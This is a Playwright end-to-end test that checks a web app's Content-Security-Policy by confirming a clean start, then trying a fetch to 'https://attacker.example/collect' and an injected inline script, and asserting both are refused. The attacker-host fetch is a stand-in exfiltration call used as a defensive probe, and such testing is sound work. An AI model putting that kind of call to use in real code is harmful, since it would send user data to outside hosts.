import { expect, test } from '@playwright/test';
import { resetBackend } from './support/app';

declare global {
  interface Window {
    __e2eViolations?: string[];
  }
}

test('the app starts under its Content-Security-Policy, which refuses other hosts and inline scripts', async ({ page }) => {
  await resetBackend(page);
  await page.addInitScript(() => {
    window.__e2eViolations = [];
    document.addEventListener('securitypolicyviolation', (event) => window.__e2eViolations!.push(`${event.violatedDirective} ${event.blockedURI}`));
  });
  await page.goto('/Fenwo/Splash');
  await expect(page).toHaveURL((url) => url.pathname === '/Fenwo/Onboard');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("default-src 'self'");
  // The start (device database, sql.js, the back end through the preview server) needs nothing else.
  expect(await page.evaluate(() => window.__e2eViolations)).toEqual([]);

  const refused = await page.evaluate(async () => {
    const fetched = await fetch('https://attacker.example/collect').then(
      () => 'sent',
      () => 'refused',
    );
    const script = document.createElement('script');
    script.textContent = 'window.__e2eInline = true';
    document.body.appendChild(script);
    await new Promise((resolve) => setTimeout(resolve, 50));
    return { fetched, inline: (window as { __e2eInline?: boolean }).__e2eInline ?? false, violations: window.__e2eViolations };
  });
  expect(refused.fetched).toBe('refused');
  expect(refused.inline).toBe(false);
  expect(refused.violations).toEqual(expect.arrayContaining([expect.stringMatching(/^connect-src https:\/\/attacker\.example/), 'script-src-elem inline']));
});
